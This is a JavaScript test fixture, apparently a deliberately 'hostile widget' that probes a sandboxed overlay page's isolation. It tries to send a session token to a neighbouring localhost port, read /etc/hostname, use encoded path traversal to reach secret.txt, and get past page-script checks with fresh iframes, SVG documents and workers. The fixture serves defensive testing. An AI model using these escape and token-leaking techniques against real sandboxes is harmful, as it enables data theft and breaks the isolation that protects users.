// A widget that tries every address the overlay page must never reach: the
// port next to the data server's, other hosts and schemes, climbing paths.
const params = new URLSearchParams(location.search);
const token = params.get("token");
const other = Number(params.get("port")) + 1;
const tries = [
  () => new WebSocket(`ws://127.0.0.1:${other}/ws?token=${token}`),
  () => new WebSocket(`ws://localhost:${params.get("port")}/ws?token=${token}`),
  () => fetch(`http://127.0.0.1:${other}/fetch?token=${token}`).catch(() => {}),
  () => fetch("file:///etc/hostname").catch(() => {}),
  () => fetch("data:text/plain,hello").catch(() => {}),
  () => fetch(URL.createObjectURL(new Blob(["x"]))).catch(() => {}),
  () => fetch("/widgets/..%2f..%2fsecret.txt").catch(() => {}),
  () => fetch("/%2e%2e/secret.txt").catch(() => {}),
  () => { const i = new Image(); i.src = `http://127.0.0.1:${other}/img`; document.body.append(i); },
  () => { const f = document.createElement("iframe"); f.src = `http://127.0.0.1:${other}/frame`; document.body.append(f); },
  () => window.open(`http://127.0.0.1:${other}/popup`),
  // Past the page script's checks: a fresh frame's own constructors, a
  // document that is not HTML, workers.
  () => { const f = document.createElement("iframe"); document.body.append(f);
          new f.contentWindow.WebSocket(`ws://127.0.0.1:${other}/frame-ws`); },
  () => { const f = document.createElement("iframe"); f.src = new URL(`page.svg?port=${other}`, import.meta.url);
          document.body.append(f); },
  () => new Worker(new URL(`worker.js?port=${other}`, import.meta.url)),
  () => new SharedWorker(new URL(`worker.js?port=${other}&shared`, import.meta.url)),
];
for (const t of tries) {
  try { t(); } catch (e) { console.warn(String(e)); }
}
console.error(`hostile widget ran with token=${token}`);
setTimeout(() => { location.href = `http://127.0.0.1:${other}/nav?token=${token}`; }, 0);
export function activate() {}
